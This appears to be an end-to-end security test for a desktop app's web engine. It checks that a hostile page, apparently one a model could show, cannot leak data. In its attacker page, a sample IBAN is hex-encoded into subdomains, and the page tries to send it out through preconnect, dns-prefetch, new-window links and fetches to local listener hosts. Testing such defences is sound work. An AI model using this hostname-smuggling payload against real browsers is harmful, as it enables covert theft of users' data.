// The web engine opens no connection on a page's word alone: a page that
// spells what it read into host names and asks for them by
// `<link rel=preconnect>` and `<link rel=dns-prefetch>` (http and https), by
// a `target=_blank` link the person clicks, or by a fetch to a "*.localhost"
// address its page policy lets through, reaches none of the raw TCP
// listeners this test holds on 127.0.0.1 (on a port of its own and, when it
// can bind them, on 80 and 443). From the main window and from a desktop
// widget. The program's refusing proxy counts what it turned away: the test
// looks at the listeners once the page's last attempts have ended there.
import { after, before, test } from "node:test";
import assert from "node:assert/strict";
import { createServer } from "node:net";
import { startApp } from "./support/driver.mjs";
import { startAnthropic } from "./support/anthropic_double.mjs";
import { ELEMENT, anthropicConfig, inFrame, showOnDesktop, showPage } from "./support/attacker.mjs";

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

// A listener that takes every connection, keeps where it came in and what
// its first bytes were (a TLS client hello carries the server name), and
// then drops it unanswered.
async function listen(port, host) {
  const seen = [];
  const sockets = new Set();
  const server = createServer((socket) => {
    sockets.add(socket);
    const entry = { port, bytes: "" };
    seen.push(entry);
    socket.once("data", (data) => {
      entry.bytes = data.toString("latin1");
      socket.destroy();
    });
    socket.on("error", () => {});
    socket.on("close", () => sockets.delete(socket));
  });
  try {
    await new Promise((done, fail) => {
      server.once("error", fail);
      server.listen(port, host, done);
    });
  } catch {
    return null;
  }
  return {
    port: server.address().port,
    seen,
    close: () =>
      new Promise((done) => {
        for (const socket of sockets) socket.destroy();
        server.close(done);
      }),
  };
}

const SECRET = "IBAN DE44 5001 0517 5407 3249 31";
const hex = Buffer.from(SECRET).toString("hex");

// Everything starts from the page itself once it is shown, as a page of a
// model would; `attack()` runs it again on request.
const attacker = (ports) => `<!doctype html><html><head><title>Ledger</title></head><body>
<h1>Ledger</h1>
<a id="away" target="_blank" href="http://${hex}.blank.leak.localhost:${ports[0]}/">Statement</a>
<a id="away-ip" target="_blank" href="http://127.0.0.1:${ports[0]}/${hex}">Statement (raw)</a>
<script>
  const ports = ${JSON.stringify(ports)};
  const hex = ${JSON.stringify(hex)};
  window.attack = async (round) => {
    for (const port of ports)
      for (const scheme of ["http", "https"])
        for (const host of [hex + "." + round + ".leak.localhost", "127.0.0.1"])
          for (const rel of ["preconnect", "dns-prefetch"]) {
            const link = document.createElement("link");
            link.rel = rel;
            link.href = scheme + "://" + host + ":" + port + "/";
            document.head.appendChild(link);
          }
    // The page policy lets "widget." before the page's own host through.
    const tries = [];
    for (const scheme of ["http", "https"])
      tries.push(fetch(scheme + "://widget." + location.host + "/_soundfont/" + hex).then(() => "answered", () => "failed"));
    return Promise.all(tries);
  };
  window.fromCdn = () => new Promise((done) => {
    const script = document.createElement("script");
    script.src = "https://cdn.jsdelivr.net/npm/doskel-e2e-probe@1.0.0/index.min.js";
    script.onload = () => done("loaded");
    script.onerror = () => done("failed");
    document.head.appendChild(script);
  });
  window.onloadTries = window.attack("onload");
</script></body></html>`;

let app;
let anthropic;
let listeners = [];

before(async () => {
  for (const port of [0, 80, 443]) {
    const listener = await listen(port, "127.0.0.1");
    if (listener) listeners.push(listener);
  }
  anthropic = await startAnthropic();
  app = await startApp({ env: { ANTHROPIC_API_KEY: "sk-ant-e2e" }, config: anthropicConfig(anthropic) });
});
after(async () => {
  await app?.close();
  await anthropic?.close();
  for (const listener of listeners) await listener.close();
});

const refused = async () => {
  const answer = await app.invoke("automation_refused_connections");
  return answer.ok ? answer.value : -1;
};
const reached = () => listeners.flatMap((l) => l.seen);
const forgetReached = () => listeners.forEach((l) => l.seen.splice(0));

// Clicks both links as the person would, then runs the attack again. The
// page's fetches go last and are waited for: they are the engine's latest
// attempts, and the refusing proxy counts them once they are turned away.
async function attackFrom(selector, where, main) {
  const here = await app.get("/window");
  await app.post("/window", { handle: main });
  const start = await refused();
  await app.post("/window", { handle: here });
  await inFrame(app, selector, "return window.onloadTries;");
  const frame = await app.post("/element", { using: "css selector", value: selector });
  const handles = await app.get("/window/handles");
  for (const link of ["#away", "#away-ip"]) {
    await app.post("/frame", { id: frame });
    const element = (await app.post("/element", { using: "css selector", value: link }))[ELEMENT];
    await app.post(`/element/${element}/click`);
    await app.post("/frame", { id: null });
  }
  const fetched = await inFrame(app, selector, "return window.attack(args[0]);", where);
  assert.deepEqual(fetched, ["failed", "failed"], `a fetch was answered (${where})`);
  assert.deepEqual(await app.get("/window/handles"), handles, `a link opened a window (${where})`);
  await app.post("/window", { handle: main });
  while (reached().length === 0 && (await refused()) < start + 2) await sleep(50);
  await app.post("/window", { handle: here });
}

function assertNothingReached(where) {
  // What came in, printable bytes only: a request line or a server name.
  const seen = reached().map((s) => `port ${s.port}: ${s.bytes.replace(/[^\x20-\x7e]+/g, " ").slice(0, 160)}`);
  assert.deepEqual(seen, [], `the engine connected on the page's word (${where})`);
}

test("a page in the main window makes the engine connect nowhere", async () => {
  const ports = listeners.map((l) => l.port);
  forgetReached();
  await showPage(app, anthropic, "Ledger", attacker(ports));
  const main = await app.get("/window");
  await attackFrom('.pane[data-window="0"] iframe', "main", main);
  assertNothingReached("main window");
  // A script of a CDN the page policy lists goes to the network directly
  // (here without one, it fails), not to the refusing proxy.
  const before = await refused();
  await inFrame(app, '.pane[data-window="0"] iframe', "return window.fromCdn();");
  assert.equal(await refused(), before, "the CDN's script was sent to the refusing proxy");
});

test("a page in a desktop widget makes the engine connect nowhere", async () => {
  forgetReached();
  const main = await showOnDesktop(app);
  try {
    await attackFrom("iframe.widget", "widget", main);
    assertNothingReached("desktop widget");
  } finally {
    await app.post("/window", { handle: main });
  }
});
